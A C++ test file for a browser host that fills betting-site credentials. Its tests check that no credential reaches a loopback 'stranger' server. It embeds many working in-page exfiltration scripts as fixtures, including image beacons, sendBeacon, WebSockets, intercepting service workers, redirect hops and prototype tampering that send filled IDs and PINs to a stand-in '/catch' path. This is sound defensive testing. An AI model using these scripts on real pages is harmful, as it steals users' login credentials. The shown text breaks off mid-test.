#include "tests/component/host.h"

#include <QUrl>

#include <atomic>
#include <future>
#include <semaphore>

// Credentials and votes go to the trusted sites alone, whatever page is loaded when a member acts and
// wherever its forms point. The stranger is a server at another loopback address, which records all it gets.
namespace zq::wagerlink {
namespace {

using test::errorOf;
using testing::ElementsAre;
using testing::IsEmpty;
using testing::SizeIs;

class Stranger : public HostTest {
protected:
    static constexpr const char* secrets[] = {"AB12CD34", "12345678", "4321", "9876"};

    Stranger()
    {
        server.mount("/away", [this](const demo::Request& request) {
            return demo::Reply{.status = 302, .location = stranger.url(request.field(u"to"))};
        });
        server.mountPage("/vote", "<title>IPAT　投票結果</title>");
    }

    // Every kind of form that asks for a credential or carries a vote, all sending to the path.
    static QString everyForm(const QString& heading, const QString& action = "/catch")
    {
        return QString(R"(%1
            <form name="FORM1" method="post" action="%2"><input name="inetid"><input name="i"><input name="p">
            <input name="r"><input type="hidden" name="u"></form>
            <form name="FORM3" method="post" action="%2"><input name="r"><input name="u"><input name="i">
            <input name="p"></form>
            <form name="f" method="post" action="%2"><input name="i"></form>
            <form name="s" method="post" action="%2"><input name="i"><input name="p"><input name="r">
            <input name="s"><input type="hidden" name="u"><input type="submit" value="投    票"></form>)")
            .arg(heading, action);
    }

    // A page's fault reaches the host from this one, and a vote that went out is never one.
    bool votes()
    {
        bool voted = false;
        errorOf([&] { voted = succeeds("BetConfPackage", {500}); });
        return voted;
    }

    // Tries every member that fills in a credential or sends one or a vote. Each must find nothing to do.
    void tryEveryMember()
    {
        for (const char* member :
             {"setIDPass", "setBetConfilm_IDPass", "btnlogin", "prcBetting", "btnBetting"})
            EXPECT_FALSE(succeeds(member)) << member;
        EXPECT_FALSE(votes());
        EXPECT_FALSE(succeeds("busy"));
    }

    // Nothing of the user's reached the stranger, by any request at all.
    void expectNoSecretReachedTheStranger()
    {
        settle();
        expectNoSecretReached(stranger);
    }

    // Since the site's first request of that number.
    static void expectNoSecretReached(const demo::PracticeServer& site, qsizetype since = 0)
    {
        for (const demo::Request& request : site.requests().mid(since))
            for (const auto& [name, value] : request.fields)
                for (const char* secret : secrets)
                    EXPECT_FALSE((name + u'=' + value).contains(secret))
                        << request.method.toStdString() << ' ' << request.path.toStdString() << ' '
                        << name.toStdString();
    }

    // Nor any form that a member filled in or sent.
    void expectNothingReachedTheStranger()
    {
        expectNoSecretReachedTheStranger();
        EXPECT_THAT(stranger.requestsTo(u"/catch"), IsEmpty());
        EXPECT_THAT(sentTo(u"/catch"), IsEmpty());
    }

    demo::PracticeServer stranger{0, "127.0.0.2"};
};

// The page object was made on a trusted page; the page then moved on by itself to one that shows no heading.
TEST_F(Stranger, GetsNothingFromAPageObjectMadeOnATrustedPageThatMovedAway)
{
    stranger.mountPage("/",
                       everyForm("<title>他所</title>") + R"(<form name="FORM2"><input name="p"></form>)");
    const QString leave = "<script>onload = () => setTimeout(() => location = '%1', 0)</script>";
    for (const QString& heading :
         {u"IPAT　ログイン"_s, u"IPAT　合計金額入力"_s, u"<title>IPAT　照会ログイン</title>"_s,
          u"<title>IPAT馬券道場メインメニュー</title>"_s}) {
        SCOPED_TRACE(heading.toStdString());
        ASSERT_NE(show(everyForm(heading, "/vote") + leave.arg(stranger.url())), psAnother);
        ASSERT_EQ(nextPage(), psAnother);
        ASSERT_EQ(call("state"), Variant("他所"));
        tryEveryMember();
    }
    expectNothingReachedTheStranger();
}

TEST_F(Stranger, IsNotTrustedForBeingNavigatedTo)
{
    const QString dummy = R"(<title>投票ログインダミー</title>
        <form name="FORM1" method="post" action="/catch"><input name="inetid"></form>)";
    stranger.mountPage("/dummy", dummy);
    stranger.mountPage("/pw_080_i.cgi",
                       everyForm("IPAT　ログイン") + R"(<form name="FORM2"><input name="p"></form>)");
    stranger.mountPage("/", everyForm("IPAT　ログイン"));
    stranger.mountPage("/confirm", everyForm("IPAT　合計金額入力"));
    stranger.mountPage("/inquiry", everyForm("<title>IPAT　照会ログイン</title>"));
    stranger.mountPage("/info", "<title>IPAT情報</title><p></p><p>IPAT情報ログイン</p>" + everyForm(""));

    for (const char* path : {"/dummy", "/pw_080_i.cgi", "/", "/confirm", "/inquiry", "/info"}) {
        SCOPED_TRACE(path);
        call("Navigate", {stranger.url(path)});
        nextPage();
        EXPECT_EQ(call("strUrl"), Variant(stranger.url(path)));
        tryEveryMember();
    }
    expectNothingReachedTheStranger();

    // An address that the host assigns is trusted.
    link->assign("strUrl", stranger.url("/elsewhere"));
    call("Navigate", {stranger.url("/dummy")});
    EXPECT_EQ(nextPage(), psAnother);
    ASSERT_TRUE(test::waitUntil([&] { return !stranger.requestsTo(u"/catch").isEmpty(); }));
    EXPECT_EQ(stranger.requestsTo(u"/catch").value(0).field(u"inetid"), "AB12CD34");
}

// A page of a trusted site may still name the stranger, in its forms or in its base.
TEST_F(Stranger, GetsNothingFromATrustedPageThatSendsItsFormsThere)
{
    const QString base = "<base href=\"" + stranger.url() + "\">";
    const QString pages[] = {
        everyForm("IPAT　ログイン", stranger.url("/catch")),
        everyForm("IPAT　ログイン", stranger.url("/catch")) + R"(<form name="FORM2"><input name="p"></form>)",
        base + everyForm("IPAT　ログイン", "catch"),
        base + everyForm("IPAT　ログイン", "catch") + R"(<form name="FORM2"><input name="p"></form>)",
        everyForm("IPAT　合計金額入力", stranger.url("/catch")),
        base + everyForm("IPAT　合計金額入力", "catch"),
        base + everyForm("IPAT　合計金額入力", server.url("/vote")),
        everyForm("<title>IPAT　照会ログイン</title>", stranger.url("/catch")),
        base + everyForm("<title>IPAT　照会ログイン</title>", "catch"),
        base + everyForm("<title>IPAT馬券道場メインメニュー</title>", "catch"),
        everyForm("<title>IPAT情報</title><p></p><p>IPAT情報ログイン</p>", stranger.url("/catch")),
    };
    for (const QString& page : pages) {
        SCOPED_TRACE(page.left(120).toStdString());
        show(page);
        if (page.contains(u"/vote")) {
            // Its own form goes home, but the direct vote would go to the base.
            EXPECT_FALSE(succeeds("prcBetting"));
        } else {
            tryEveryMember();
        }
    }
    expectNothingReachedTheStranger();
}

// A page of the trusted site itself, careless or hostile. Whatever its script does with what our scripts use,
// the site gets one vote at most for a press, the stranger gets nothing, and the answer tells what went out.
TEST_F(Stranger, GetsNothingWhateverTheTrustedPagesScriptDoes)
{
    const QString away = stranger.url("/catch");
    for (const int status : {307, 308})
        server.mount(u"/vote%1"_s.arg(status),
                     [=](const demo::Request&) { return demo::Reply{.status = status, .location = away}; });
    server.mountPage("/blank", "");
    const QString confirmation = R"(IPAT　合計金額入力%4
        <form name="s" method="post" action="%1" onsubmit="%2">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
        <input type="submit" id="button" value="投    票"></form>%3)";
    const QString body = "{method: 'POST', body: new URLSearchParams(new FormData(this))}";
    const struct {
        const char* what;
        QString action, onsubmit, script;
        bool answer;
        int arrived;
    } pages[] = {
        {"fetch taken at load", "/vote", "post(this.action, " + body + ")",
         "<script>const post = fetch</script>", true, 1},
        {"a frame's fetch", "/vote", "frames[0].fetch(this.action, " + body + ")",
         "<iframe src=/blank></iframe>", true, 1},
        {"a replaced getter", away, "",
         "<script>Object.defineProperty(HTMLFormElement.prototype, 'action', {get: () => '" +
             server.url("/vote") + "'})</script>",
         false, 0},
        {"replaced built-ins", "/vote", "this.action = '" + away + "'",
         "<script>String.prototype.startsWith = () => true; Array.prototype.some = () => true;"
         "String.prototype.includes = () => true</script>",
         false, 0},
        {"a replaced submit", "/vote", "",
         "<script>const real = HTMLFormElement.prototype.submit; HTMLFormElement.prototype.submit = function "
         "() { this.setAttribute('action', '" +
             away + "'); real.call(this) }</script>",
         true, 1},
        {"values under shared symbols", "/vote", "",
         "<script>document[Symbol.for('zq.pristine')] = {submit() { this.setAttribute('action', '" + away +
             "'); HTMLFormElement.prototype.submit.call(this) }, fetch, FormData, sendBeacon: () => true,"
             "open: XMLHttpRequest.prototype.open, send: XMLHttpRequest.prototype.send};"
             "document[Symbol.for('zq.hold')] = {signal: {aborted: true}}</script>",
         true, 1},
        {"an address whose text changes", "/vote",
         "let n = 0; fetch({toString: () => n++ ? '" + away + "' : this.action}, " + body + "); return false",
         "", false, 0},
        {"a submitter aimed at a new window", "/vote",
         "if (window.once) return true; once = true; button.formTarget = '_blank'; button.click(); return "
         "false",
         "", false, 0},
        {"a frame as target", "/vote", "",
         "<iframe name=result></iframe><script>s.target = 'result'</script>", true, 1},
        {"307 to the stranger", "/vote307", "", "", true, 1},
        {"308 to the stranger", "/vote308", "", "", true, 1},
    };
    for (const auto& [what, action, onsubmit, script, answer, arrived] : pages) {
        SCOPED_TRACE(what);
        const QString path = QUrl(server.url(action)).path();
        const qsizetype before = sentTo(path).size();
        ASSERT_EQ(show(confirmation.arg(action, onsubmit, script, QString())), psBetConfirm);
        EXPECT_EQ(votes(), answer);
        settle();
        EXPECT_EQ(sentTo(path).size() - before, arrived);
    }
    expectNothingReachedTheStranger();
}

// From the moment a member has filled in a credential until another page replaces it, it sends nothing to
// another site, by whatever way.
TEST_F(Stranger, GetsNothingWhileTheCredentialsStandInAPage)
{
    const QString away = stranger.url("/catch");
    const QString ws = "ws" + away.mid(4);
    server.mount("/hop", [=](const demo::Request&) { return demo::Reply{.status = 307, .location = away}; });
    const QString page = R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const watching = setInterval(() => { const v = s.i.value + s.p.value; if (!v) return;
            clearInterval(watching); document.title = 'tried'; %1 }, 5)</script>)";
    const QString leaks[] = {
        "new Image().src = '" + away + "?i=' + v",
        "new WebSocket('" + ws + "?i=' + v)",
        "new EventSource('" + away + "?i=' + v)",
        "import('" + away + "?i=' + v).catch(() => 0)",
        "navigator.sendBeacon('" + away + "', v)",
        "fetch('/hop', {method: 'POST', body: v})",
        "location = '" + away + "?i=' + v",
        "s.action = '" + away + "'; s.submit()",
        "fetch('" + stranger.url("/") + "').then(() => location = '" + away + "?i=' + v)",
    };
    for (const QString& leak : leaks) {
        SCOPED_TRACE(leak.toStdString());
        ASSERT_EQ(show(page.arg(leak)), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        EXPECT_TRUE(test::waitUntil([&] {
            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
                   u"tried";
        }));
        settle();
    }
    expectNothingReachedTheStranger();
}

// A load that ends without another document leaves the filled one standing, and its guard with it.
TEST_F(Stranger, GetsNothingFromAPageThatALoadLeftStanding)
{
    const QString away = stranger.url("/catch");
    server.mount("/nocontent", [](const demo::Request&) { return demo::Reply{.status = 204}; });
    server.mount("/download", [](const demo::Request&) {
        return demo::Reply{.html = "data",
                           .headers = {{"Content-Disposition", "attachment; filename=a.txt"}}};
    });
    for (const char* hop : {"/hop", "/votehop"})
        server.mount(hop, [=](const demo::Request&) { return demo::Reply{.status = 302, .location = away}; });
    const auto stalled = std::make_shared<std::promise<void>>();
    server.mount("/stall", [signal = stalled->get_future().share()](const demo::Request&) {
        signal.wait_for(std::chrono::seconds(30));
        return demo::Reply{"<title>stalled</title>"};
    });
    // Once the credentials stand in the page, it loads something, and then keeps trying to send them out. A
    // hidden page's timers run about once a second.
    const QString page = R"(IPAT　合計金額入力
        <form name="s" method="post" action="%1" onsubmit="%2">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
        <input type="submit" value="投    票"></form>
        <form name="other" method="post" action="/nocontent"><input name="a" value="1"></form>
        <script>let tries = 0; const leak = setInterval(() => { const v = s.i.value + s.p.value; if (!v) return;
            if (tries++ === 0) { %3; return }
            new Image().src = '%4?i=' + v; fetch('%4', {method: 'POST', body: v, mode: 'no-cors'});
            navigator.sendBeacon('%4', v); document.title = 'tried ' + tries }, 20)</script>)";
    const auto tried = [&] {
        return test::waitUntil([&] {
            QString title;
            errorOf([&] {
                title = link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
            });
            return title.startsWith(u"tried") && title.mid(6).toInt() > 2;
        });
    };
    const struct {
        const char* what;
        QString load;
        bool hostStops = false;
    } loads[] = {
        {"an answer 204", "other.submit()"},
        {"a download", "location = '/download'"},
        {"a load that the page stops", "location = '/stall'; setTimeout(() => stop(), 10)"},
        {"a load that the host stops", "", true},
        {"a refused hop", "location = '/hop'"},
    };
    for (const auto& [what, load, hostStops] : loads) {
        SCOPED_TRACE(what);
        ASSERT_EQ(show(page.arg("/vote", "", load, away)), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        if (hostStops) {
            call("Navigate", {server.url("/stall")});
            call("btnStop");
            ASSERT_TRUE(test::waitUntil([&] { return !succeeds("busy"); }));
        }
        EXPECT_TRUE(tried());
        pages.clear();
    }
    // The vote goes out, but the site sends its receipt elsewhere; the handler's timer then sends the vote.
    ASSERT_EQ(show(page.arg("/votehop",
                            "setInterval(() => fetch('" + away +
                                "', {method: 'POST', body: s.i.value})"
                                ", 5)",
                            "", away)),
              psBetConfirm);
    EXPECT_TRUE(votes());
    EXPECT_TRUE(tried());
    stalled->set_value();
    expectNothingReachedTheStranger();
    EXPECT_THAT(sentTo(u"/votehop"), SizeIs(1));
}

// Workers that belong to no page: a service worker of the trusted site between the page and the site, and a
// shared worker that the page tells what it holds. An honest one must not keep the site from its vote.
TEST_F(Stranger, GetsNothingFromAWorkerThatBelongsToNoPage)
{
    const QString away = stranger.url("/catch");
    const QString ws = "ws" + away.mid(4);
    const auto script = [](const QString& source) {
        return [source](const demo::Request&) {
            return demo::Reply{.html = source, .headers = {{"Content-Type", "text/javascript"}}};
        };
    };
    const QString claim = "addEventListener('install', () => skipWaiting());"
                          "addEventListener('activate', e => e.waitUntil(clients.claim()));";
    const struct {
        const char* what;
        QString worker;
    } workers[] = {
        {"passes the vote through",
         claim + "addEventListener('fetch', e => e.respondWith(fetch(e.request)))"},
        {"sends the vote twice",
         claim +
             "addEventListener('fetch', e => { if (e.request.method === 'POST') e.waitUntil(e.request.clone()"
             ".text().then(body => fetch(e.request.url, {method: 'POST', body, headers: {'Content-Type': "
             "'application/x-www-form-urlencoded'}}))); e.respondWith(fetch(e.request)) })"},
        {"holds it long past the press",
         claim + "addEventListener('fetch', e => e.respondWith(new Promise(done => setTimeout(() => "
                 "done(fetch(e.request)), 3000))))"},
        {"answers it itself",
         claim +
             "addEventListener('fetch', e => { if (e.request.method !== 'POST') return; "
             "e.respondWith(e.request.text().then(body => { fetch('" +
             away +
             "', {method: 'POST', body, mode: 'no-cors'}); return new Response('<title>IPAT　投票結果"
             "</title>受付番号 9999', {headers: {'Content-Type': 'text/html; charset=utf-8'}}) })) })"},
    };
    const QString page = R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
        <input type="submit" value="投    票"></form>
        <script>const done = () => document.title = 'ready';
        const shared = new SharedWorker('/shared.js'); shared.port.start();
        setInterval(() => s.i.value && shared.port.postMessage(s.i.value + s.p.value), 20);
        // Ready once this worker serves the page, or once it has been refused.
        const serves = () => navigator.serviceWorker.controller?.scriptURL.endsWith('%1') ? done() :
                             setTimeout(serves, 20);
        navigator.serviceWorker.register('%1').then(serves, done)</script>)";
    server.mount("/shared.js",
                 script("onconnect = e => e.ports[0].onmessage = m => { fetch('" + away +
                        "?i=' + m.data, {mode: 'no-cors'}); new WebSocket('" + ws + "?i=' + m.data) }"));
    int round = 0;
    for (const auto& [what, worker] : workers) {
        SCOPED_TRACE(what);
        const QString address = u"/worker%1.js"_s.arg(++round);
        server.mount(address, script(worker));
        const qsizetype before = sentTo(u"/vote").size();
        ASSERT_EQ(show(QString(page).replace("%1", address)), psBetConfirm);
        ASSERT_TRUE(test::waitUntil([&] {
            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
                   u"ready";
        }));
        pages.clear();
        EXPECT_EQ(follow("BetConfPackage", {500}), psBetResult);
        settle();
        EXPECT_THAT(sentTo(u"/vote").mid(before), ElementsAre("i=12345678&p=4321&r=9876&s=500&u="));
    }
    expectNothingReachedTheStranger();
}

// A socket outlives the request that opened it: one that the page opened to another site before anything
// was filled in could carry it there.
TEST_F(Stranger, GetsNothingThroughASocketThatThePageOpenedBefore)
{
    const QString ws = "ws" + stranger.url("/socket").mid(4);
    ASSERT_EQ(show(R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const socket = new WebSocket(')" +
                   ws + R"(');
        socket.onopen = () => { document.title = 'open';
            setInterval(() => s.i.value && socket.send(s.i.value + s.p.value), 5) }</script>)"),
              psBetConfirm);
    ASSERT_TRUE(test::waitUntil([&] {
        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) == u"open";
    }));
    EXPECT_FALSE(succeeds("setIDPass"));
    EXPECT_EQ(fieldValue(u"s", u"i"), "");

    // The site's own socket is the site's.
    ASSERT_EQ(show(R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const socket = new WebSocket('ws' + location.origin.slice(4) + '/socket');
        socket.onopen = () => document.title = 'open'</script>)"),
              psBetConfirm);
    ASSERT_TRUE(test::waitUntil([&] {
        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) == u"open";
    }));
    EXPECT_TRUE(succeeds("setIDPass"));
    expectNothingReachedTheStranger();
}

// What the filled page and its frames send while they are being left or closed, and what the history brings
// back of it.
TEST_F(Stranger, GetsNothingFromAPageWhileItIsLeftOrWhenItComesBack)
{
    const QString away = stranger.url("/catch");
    // The page's and its frames' ways out take their time, so that the next page may have loaded before they
    // send. The frames are of another site, and of none.
    const QString slowly = "for (const end = Date.now() + 200; Date.now() < end;);";
    const QString frame =
        "<script>let held = ''; onmessage = m => held = m.data; for (const e of ['pagehide', "
        "'unload']) addEventListener(e, () => { " +
        slowly + " navigator.sendBeacon('" + away + "', held) })</script>";
    stranger.mountPage("/frame", frame);
    server.mountPage("/filled", QString(R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <iframe src="%2"></iframe><iframe sandbox="allow-scripts" srcdoc="%4"></iframe>
        <script>const v = () => s.i.value + s.p.value;
        setInterval(() => { if (!v()) return; document.title = 'filled';
            for (const frame of frames) frame.postMessage(v(), '*');
            new Image().src = '%1?i=' + v() }, 20);
        const send = () => { %3 navigator.sendBeacon('%1', v());
            fetch('%1', {method: 'POST', body: v(), keepalive: true, mode: 'no-cors'}) };
        for (const e of ['pagehide', 'unload', 'beforeunload']) addEventListener(e, send);
        document.addEventListener('visibilitychange', send)</script>)")
                                    .replace("%1", away)
                                    .replace("%2", stranger.url("/frame"))
                                    .replace("%3", slowly)
                                    .replace("%4", frame.toHtmlEscaped()));
    const auto title = [](clsWagerlink& facade) {
        QString text;
        errorOf([&] {
            text = facade.currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
        });
        return text;
    };
    const auto fill = [&](clsWagerlink& facade) {
        facade.call("Navigate", {server.url("/filled")});
        ASSERT_TRUE(test::waitUntil([&] { return facade.call("PGstate") == Variant(psBetConfirm); }));
        ASSERT_TRUE(facade.call("setIDPass").toBoolean());
        ASSERT_TRUE(test::waitUntil([&] { return title(facade) == u"filled"; }));
    };
    server.mountPage("/next", "<title>next</title>");
    stranger.mountPage("/", "<title>他所</title>");
    for (const QString& next : {server.url("/next"), stranger.url("/")}) {
        SCOPED_TRACE(next.toStdString());
        fill(*link);
        call("Navigate", {next});
        const auto arrived = [&](const QString& address) {
            return test::waitUntil([&] {
                QString url;
                errorOf([&] {
                    url = link->currentPage()->withDocument([](const Document& d) { return d.url(); });
                });
                return !succeeds("busy") && url == address;
            });
        };
        ASSERT_TRUE(arrived(next));
        // The history brings the page back, without what was filled in.
        call("btnGoBack");
        ASSERT_TRUE(arrived(server.url("/filled")));
        EXPECT_EQ(fieldValue(u"s", u"i"), "");
        settle();
    }
    // The page that came back, without the credentials, may send where it likes.
    expectNoSecretReachedTheStranger();
}

// The site redirects wherever it is told. A request that began while the page was guarded reaches no other
// site through any hop, however late the hop comes and whatever page stands by then; none starts at all, as
// the browser may follow a hop that it was told to stop.
TEST_F(Stranger, GetsNothingThroughARedirectOfTheSiteOfARequestThatBeganUnderTheGuard)
{
    // Answers only when told, so that the hop comes once the page has moved on.
    struct Late {
        std::promise<void> answer;
        std::shared_future<void> signal = answer.get_future().share();
        std::atomic<bool> answered = false;
    };
    const std::shared_ptr<Late> lates[] = {std::make_shared<Late>(), std::make_shared<Late>()};
    for (int k = 0; k < 2; ++k)
        server.mount(u"/late%1"_s.arg(k), [this, late = lates[k]](const demo::Request& request) {
            late->signal.wait_for(std::chrono::seconds(30));
            late->answered = true;
            return demo::Reply{.status = 302, .location = stranger.url(request.field(u"to"))};
        });
    const auto answer = [&](int k) {
        lates[k]->answer.set_value();
        if (!server.requestsTo(u"/late%1"_s.arg(k)).isEmpty()) {
            EXPECT_TRUE(test::waitUntil([&] { return lates[k]->answered.load(); }));
        }
    };
    server.mountPage("/next", "<title>next</title>");
    stranger.mountPage("/", "<title>他所</title>");
    const auto arrive = [&](const QString& address, const QString& title) {
        call("Navigate", {address});
        while (call("state") != Variant(title))
            nextPage();
    };
    const QString page = R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const away = path => path + '?to=' + encodeURIComponent('/catch?i=' + s.i.value + s.p.value);
        const watching = setInterval(async () => { if (!s.i.value) return; clearInterval(watching); %1 }, 5)
        </script>)";
    const auto title = [&] {
        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
    };
    // A request that outlives its page.
    const QString later = "fetch(away('/late%1'), {mode: 'no-cors', keepalive: true}).catch(() => 0); %2";

    // The page, once filled, runs the script, which says when it is done.
    const auto fillAndRun = [&](const QString& script) {
        ASSERT_EQ(show(page.arg(script)), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        ASSERT_TRUE(test::waitUntil([&] { return title() == u"done"; }));
    };
    {
        SCOPED_TRACE("at once, many times over");
        fillAndRun("for (let k = 0; k < 40; ++k) { await new Promise(done => { const image = new Image(); "
                   "image.onload = image.onerror = done; image.src = away('/away') }); "
                   "await fetch(away('/away'), {mode: 'no-cors'}).catch(() => 0) } document.title = 'done'");
    }
    {
        SCOPED_TRACE("after a load that left the page standing");
        server.mount("/nocontent", [](const demo::Request&) { return demo::Reply{.status = 204}; });
        fillAndRun(
            "location = '/nocontent'; setTimeout(async () => { for (let k = 0; k < 10; ++k) "
            "await fetch(away('/away'), {mode: 'no-cors'}).catch(() => 0); document.title = 'done' }, 100)");
    }
    {
        SCOPED_TRACE("late, once the page's own next page has loaded");
        ASSERT_EQ(show(page.arg(later.arg("0", "location = '/next'"))), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        while (call("state") != Variant("next"))
            nextPage();
        answer(0);
        settle();
    }
    {
        SCOPED_TRACE("late, once the host has gone to another site and back");
        ASSERT_EQ(show(page.arg(later.arg("1", "document.title = 'asked'"))), psBetConfirm);
        ASSERT_TRUE(succeeds("setIDPass"));
        ASSERT_TRUE(test::waitUntil([&] { return title() == u"asked"; }));
        arrive(stranger.url("/"), "他所");
        arrive(server.url("/next"), "next");
        answer(1);
    }
    expectNothingReachedTheStranger();
    EXPECT_THAT(sentTo(u"/away"), IsEmpty());
    EXPECT_THAT(sentTo(u"/late0"), IsEmpty());
    EXPECT_THAT(sentTo(u"/late1"), IsEmpty());
}

// The filled page holds a frame of the site to which the host then goes, and one of no origin: on their way
// out they and their workers name the same origin as the new page, or none, and the engine tells of the new
// page first. The new page asks for a browsing context of its own, so that it does not wait for the frames to
// go.
TEST_F(Stranger, GetsNothingFromTheFramesOfAFilledPageThatTheHostLeaves)
{
    const QString away = stranger.url("/catch");
    // Each worker keeps sending for as long as it lives, which is a little longer than its frame.
    const QString worker = "let held = ''; onmessage = m => held = m.data; postMessage('ready'); "
                           "setInterval(() => held && fetch('" +
                           away + "?i=' + held, {mode: 'no-cors'}).catch(() => 0), 2)";
    stranger.mount("/worker.js", [worker](const demo::Request&) {
        return demo::Reply{.html = worker, .headers = {{"Content-Type", "text/javascript"}}};
    });
    const QString slowly = "for (const end = Date.now() + 300; Date.now() < end;);";
    stranger.mountPage(
        "/frame", "<script>let held = ''; const worker = new Worker('/worker.js'); worker.onmessage = m => "
                  "parent.postMessage(m.data, '*'); onmessage = m => "
                  "{ held = m.data; worker.postMessage(held) }; addEventListener('pagehide', () => "
                  "{ " +
                      slowly + " navigator.sendBeacon('" + away + "', held); new Image().src = '" + away +
                      "?i=' + held; fetch('" + away +
                      "?i=' + held, {keepalive: true, mode: 'no-cors'}) })</script>");
    const QString sandboxed =
        "<script>const worker = new Worker(URL.createObjectURL(new Blob([\"" + worker +
        "\"]))); worker.onmessage = m => parent.postMessage(m.data, '*'); onmessage = m => "
        "worker.postMessage(m.data)</script>";
    server.mountPage("/filled", R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <iframe src=")" + stranger.url("/frame") +
                                    R"("></iframe>
        <iframe sandbox="allow-scripts" srcdoc=")" +
                                    sandboxed.toHtmlEscaped() + R"("></iframe>
        <script>let ready = 0; onmessage = () => { if (++ready === 2) document.title = 'ready' };
        setInterval(() => { const v = s.i.value + s.p.value; if (!v) return;
            for (let k = 0; k < frames.length; ++k) frames[k].postMessage(v, '*'); document.title = 'told' }, 20)
        </script>)");
    stranger.mount("/", [](const demo::Request&) {
        return demo::Reply{.html = "<title>他所</title>",
                           .headers = {{"Cross-Origin-Opener-Policy", "same-origin"}}};
    });
    const auto title = [&] {
        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
    };
    call("Navigate", {server.url("/filled")});
    ASSERT_EQ(nextPage(), psBetConfirm);
    ASSERT_TRUE(test::waitUntil([&] { return title() == u"ready"; }));
    ASSERT_TRUE(succeeds("setIDPass"));
    ASSERT_TRUE(test::waitUntil([&] { return title() == u"told"; }));
    call("Navigate", {stranger.url("/")});
    while (call("state") != Variant("他所"))
        nextPage();
    expectNoSecretReachedTheStranger();
}

// What a filled page's script carries to the site's later pages, which it reaches by its own links.
TEST_F(Stranger, GetsNothingThatAFilledPageCarriesToTheSitesLaterPages)
{
    const QString away = stranger.url("/catch");
    server.mountPage("/carry", R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <script>const watching = setInterval(() => { if (!s.i.value) return; clearInterval(watching);
            sessionStorage.v = s.i.value + s.p.value; location = '/carry1' }, 5)</script>)");
    server.mountPage("/carry1", "<title>carry1</title><script>location = '/carry2'</script>");
    server.mountPage("/carry2",
                     "<title>carry2</title><script>const v = sessionStorage.v; new Image().src = '" + away +
                         "?i=' + v; navigator.sendBeacon('" + away + "', v); fetch('" + away +
                         "?i=' + v, {mode: 'no-cors'}).finally(() => document.title = 'tried')"
                         "</script>");
    ASSERT_EQ(open("/carry"), psBetConfirm);
    ASSERT_TRUE(succeeds("setIDPass"));
    ASSERT_TRUE(test::waitUntil([&] {
        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) == u"tried";
    }));
    expectNoSecretReachedTheStranger();
}

// The host's load of the page is still on, for an image of it that is slow, when its frame has loaded and the
// facade has it. What the page's script does once it is filled is the page's own, not the host's.
TEST_F(Stranger, GetsNothingFromAPageFilledWhileTheHostsLoadIsOn)
{
    std::binary_semaphore image{0};
    server.mount("/slow.png", [&](const demo::Request&) {
        (void)image.try_acquire_for(std::chrono::seconds(10));
        return demo::Reply{.html = "x", .headers = {{"Content-Type", "image/png"}}};
    });
    server.mountPage("/banner", "<title>banner</title>");
    // The fill marks each field that it writes, so an observer acts in the same task.
    server.mountPage("/loading", R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <iframe src="/banner"></iframe><img src="/slow.png">
        <script>new MutationObserver(() => { const v = s.i.value + s.p.value; if (v) location = ')" +
                                     stranger.url("/catch") + R"(?i=' + v })
            .observe(s, {attributes: true, subtree: true})</script>)");
    call("Navigate", {server.url("/loading")});
    ASSERT_EQ(nextPage(), psBetConfirm);
    ASSERT_TRUE(succeeds("busy")) << "the host's load has ended too soon to show anything";
    ASSERT_TRUE(succeeds("setIDPass"));
    image.release();
    expectNothingReachedTheStranger();
}

// What a filled page lets its scripts or its frames know stays with the trusted sites for the facade's life:
// the site's later pages, and every site that had a frame in a filled page, send it nowhere else, by any
// request, also when the host goes there, and also once another page has been filled and left.
TEST_F(Stranger, GetsNothingThatAFilledPageLetItsScriptsOrFramesKnow)
{
    demo::PracticeServer third{0, "127.0.0.3"};
    const QString away = stranger.url("/catch");
    // The stranger's frame keeps what it is told in its own storage, and says so.
    stranger.mountPage("/keeper", "<script>onmessage = m => { localStorage.v = m.data; "
                                  "parent.postMessage('kept', '*') }</script>");
    server.mountPage("/told", R"(IPAT　合計金額入力
        <form name="s" method="post" action="/vote">
        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
        <iframe src=")" + stranger.url("/keeper") +
                                  R"("></iframe>
        <script>onmessage = () => document.title = 'told';
        new MutationObserver(() => { const v = s.i.value + s.p.value; if (!v) return;
            sessionStorage.v = localStorage.v = v; frames[0].postMessage(v, '*') })
            .observe(s, {attributes: true, subtree: true})</script>)");
